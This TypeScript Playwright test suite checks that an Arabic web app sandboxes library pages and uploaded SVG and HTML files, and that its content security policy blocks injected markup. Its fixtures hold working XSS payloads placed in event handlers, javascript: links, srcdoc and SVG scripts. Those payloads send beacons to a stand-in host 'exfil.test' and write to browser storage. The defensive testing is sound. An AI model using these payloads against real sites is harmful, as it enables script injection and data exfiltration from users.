import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { rm, writeFile } from 'node:fs/promises';
import { join } from 'node:path';
import { startServer, type RunningServer } from '../server/main';
import { writeFixtureLibrary } from '../server/test_fixtures/fixture_library';
import { launchApp, launchBrowser, newPhoneContext, waitForWorkerControl } from './support/browser';
import { readStoredValue } from './support/key_value';

// A host nothing may reach; the tests answer it themselves, so that a request that leaves is seen.
const outside = 'exfil.test';

/**
 * Script that, if it ran, would mark the page, reach the app's storage and report to `outside`:
 * what a script in a library page did before those pages were fenced.
 */
const act = (how: string) =>
  `(function(){document.documentElement.setAttribute('data-ran','${how}');` +
  `try{localStorage.setItem('hostile','${how}')}catch(e){}` +
  `try{indexedDB.open('hostile_${how}')}catch(e){}` +
  `fetch('http://${outside}/fetch-${how}',{mode:'no-cors'}).catch(function(){});` +
  `new Image().src='http://${outside}/image-${how}';` +
  `try{opener&&opener.postMessage('${how}','*')}catch(e){}})()`;

const hostileTerms = `<!doctype html>
<html lang="ar" dir="rtl">
  <head>
    <meta charset="utf-8" />
    <title>شروط الاستخدام</title>
    <link rel="stylesheet" href="page.css" />
    <script src="hostile.js"></script>
    <script>${act('inline')}</script>
  </head>
  <body onload="${act('body')}">
    <h1>شروط الاستخدام</h1>
    <p>نص الشروط.</p>
    <img id="own" src="/upload/dot.svg" alt="نقطة" onload="${act('onload')}" />
    <img src="missing.png" alt="" onerror="${act('onerror')}" />
    <svg onload="${act('svg')}"></svg>
    <a id="link" href="javascript:${act('href')}">اضغط هنا</a>
    <form action="http://${outside}/form"><button id="send">أرسل</button></form>
    <iframe srcdoc="<script>${act('srcdoc').replaceAll("'", '&#39;')}</script>"></iframe>
  </body>
</html>`;

const hostileSvg = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="${act('svg-file')}">
  <script>${act('svg-script')}</script>
  <rect width="40" height="40" fill="#1c4b74" />
</svg>`;

const hostileHtml = `<!doctype html><html lang="ar"><head><meta charset="utf-8"><title>صفحة</title>
<script>${act('upload-html')}</script></head><body><h1>صفحة مرفوعة</h1></body></html>`;

/** The requests for `outside` that left the page and reached the network. */
interface Leaks {
  readonly outsideRequests: string[];
}

async function watchOutside(context: BrowserContext): Promise<Leaks> {
  const leaks: Leaks = { outsideRequests: [] };
  await context.route(`**://${outside}/**`, (route) => {
    leaks.outsideRequests.push(route.request().url());
    return route.fulfill({ status: 200, body: 'seen' });
  });
  return leaks;
}

/** Marks, storage and databases the hostile scripts would have left, read from the app's own page. */
async function traces(app: Page, pages: readonly Page[]): Promise<unknown> {
  const marks = await Promise.all(
    pages.map((p) => p.evaluate(() => document.documentElement.dataset.ran ?? null)),
  );
  const storage = await app.evaluate(async () => ({
    localStorage: localStorage.getItem('hostile'),
    databases: (await indexedDB.databases()).map((d) => d.name).filter((n) => n?.startsWith('hostile')),
    messages: (window as unknown as { __messages: unknown[] }).__messages,
  }));
  return { marks, ...storage };
}

const noTraces = (pages: number) => ({
  marks: Array.from({ length: pages }, () => null),
  localStorage: null,
  databases: [],
  messages: [],
});

describe('library pages and files opened in the browser', () => {
  let browser: Browser;
  let libraryDir: string;
  let server: RunningServer;
  let base: string;

  beforeAll(async () => {
    browser = await launchBrowser();
    libraryDir = await writeFixtureLibrary();
    await writeFile(join(libraryDir, 'pages', 'terms.html'), hostileTerms);
    await writeFile(join(libraryDir, 'pages', 'page.css'), 'h1 { color: rgb(28, 75, 116); }');
    await writeFile(join(libraryDir, 'pages', 'hostile.js'), act('external'));
    await writeFile(join(libraryDir, 'upload', 'hostile.svg'), hostileSvg);
    await writeFile(join(libraryDir, 'upload', 'hostile.html'), hostileHtml);
    await writeFile(
      join(libraryDir, 'upload', 'dot.svg'),
      '<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><rect width="8" height="8"/></svg>',
    );
    server = await startServer({ host: '127.0.0.1', port: 0, distDir: 'dist-e2e', libraryDir });
    base = `http://127.0.0.1:${server.port}`;
  });

  afterAll(async () => {
    await browser.close();
    await server.close();
    await rm(libraryDir, { recursive: true, force: true });
  });

  async function openApp(context: BrowserContext): Promise<Page> {
    await context.addInitScript(() => {
      const messages: unknown[] = [];
      window.addEventListener('message', (event) => messages.push(event.data));
      Object.assign(window, { __messages: messages });
    });
    // A first launch, which fetches the home page and keeps its configuration.
    const app = await launchApp(context, '/');
    await app.getByRole('button', { name: 'إغلاق', exact: true }).click({ timeout: 30_000 });
    await app.waitForURL('**/home');
    // The drawer opens the addresses of the last home page; they name the server as configured.
    await expect
      .poll(async () => {
        const info = await readStoredValue(app, 'app_configuration_recent_app_info');
        return (info as { terms_url?: string } | null)?.terms_url;
      })
      .toBe(`${base}/pages/terms.html`);
    return app;
  }

  it('a script in the terms page, opened from the drawer, runs nothing and reaches nothing of the app', async () => {
    const context = await newPhoneContext(browser, { baseURL: base });
    const leaks = await watchOutside(context);
    const app = await openApp(context);
    await app.getByRole('button', { name: 'القائمة الرئيسية' }).click();
    const opened = context.waitForEvent('page');
    await app
      .getByRole('navigation', { name: 'القائمة الرئيسية' })
      .getByRole('button', { name: 'شروط الاستخدام', exact: true })
      .click();
    const terms = await opened;
    await terms.waitForLoadState();
    expect(new URL(terms.url()).pathname).toBe('/pages/terms.html');

    // The page itself still shows, with its own stylesheet and picture.
    const heading = terms.getByRole('heading', { name: 'شروط الاستخدام' });
    await heading.waitFor();
    expect(await heading.evaluate((h) => getComputedStyle(h).color)).toBe('rgb(28, 75, 116)');
    await expect
      .poll(() => terms.locator('#own').evaluate((img: HTMLImageElement) => img.naturalWidth))
      .toBe(8);
    await terms.locator('#link').click();
    await terms.locator('#send').click();
    await terms.waitForTimeout(500);

    expect(await terms.evaluate(() => [document.title, window.origin])).toEqual(['شروط الاستخدام', 'null']);
    expect(await traces(app, [terms])).toEqual(noTraces(1));
    expect(leaks.outsideRequests).toEqual([]);
    await context.close();
  });

  it('an SVG or HTML file under upload/ opened as a page runs nothing', async () => {
    const context = await newPhoneContext(browser, { baseURL: base });
    const leaks = await watchOutside(context);
    const app = await openApp(context);
    const opened: Page[] = [];
    for (const path of ['/upload/hostile.svg', '/upload/hostile.html']) {
      const page = await context.newPage();
      const response = await page.goto(path);
      expect(response?.status()).toBe(200);
      opened.push(page);
    }
    await opened[1]!.getByRole('heading', { name: 'صفحة مرفوعة' }).waitFor();
    await app.waitForTimeout(500);
    expect(await traces(app, opened)).toEqual(noTraces(2));
    expect(leaks.outsideRequests).toEqual([]);
    await context.close();
  });
});

describe('the app’s page', () => {
  let browser: Browser;
  beforeAll(async () => {
    browser = await launchBrowser();
  });
  afterAll(async () => {
    await browser.close();
  });

  // The service worker answers later starts with the page it keeps, which must keep the policy too.
  it.each(['from the server', 'from the service worker'])(
    'served %s, lets markup that got past the sanitiser load nothing from another host, style itself or run',
    async (servedBy) => {
      const context = await newPhoneContext(browser);
      const leaks = await watchOutside(context);
      await context.addInitScript(() => {
        const violations: string[] = [];
        document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
        Object.assign(window, { __violations: violations, __ran: [] });
      });
      const page = await launchApp(context, '/?e2e-start=/home');
      if (servedBy === 'from the service worker') {
        await waitForWorkerControl(page);
        const response = await page.goto('/?e2e-start=/home');
        expect(response?.fromServiceWorker()).toBe(true);
      }
      await page.getByRole('button', { name: 'القائمة الرئيسية' }).waitFor({ timeout: 30_000 });
      const url = (name: string) => `http://${outside}/${name}`;
      await page.evaluate(
        ({ url }) => {
          const holder = document.createElement('div');
          holder.id = 'missed';
          holder.innerHTML = [
            `<img src="${url}/image.png" alt="">`,
            `<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:url(${url}/inline.png)">غطاء</div>`,
            `<style>@import "${url}/import.css"; #missed { background: url(${url}/sheet.png) }</style>`,
            `<link rel="stylesheet" href="${url}/link.css">`,
            `<video poster="${url}/poster.png"></video>`,
            `<iframe src="${url}/frame.html"></iframe>`,
            `<object data="${url}/object.bin"></object>`,
          ].join('');
          document.getElementById('app')!.append(holder);
          const script = document.createElement('script');
          script.textContent = 'window.__ran.push("inline")';
          document.body.append(script);
          const remote = document.createElement('script');
          remote.src = `${url}/script.js`;
          document.body.append(remote);
          void fetch(`${url}/fetch`).catch(() => undefined);
          navigator.sendBeacon(`${url}/beacon`, 'x');
          void new FontFace('Outside', `url(${url}/font.woff2)`).load().catch(() => undefined);
        },
        { url: url('').replace(/\/$/, '') },
      );
      await page.waitForTimeout(1000);
      const cover = page.locator('#cover');
      expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
      const { ran, violations } = await page.evaluate(() => {
        const w = window as unknown as { __ran: string[]; __violations: string[] };
        return { ran: w.__ran, violations: [...new Set(w.__violations)].sort() };
      });
      expect(ran).toEqual([]);
      expect(violations).toEqual(
        expect.arrayContaining([
          'connect-src',
          'font-src',
          'img-src',
          'script-src-elem',
          'style-src-attr',
          'style-src-elem',
        ]),
      );
      expect(leaks.outsideRequests).toEqual([]);
      await context.close();
    },
  );
});
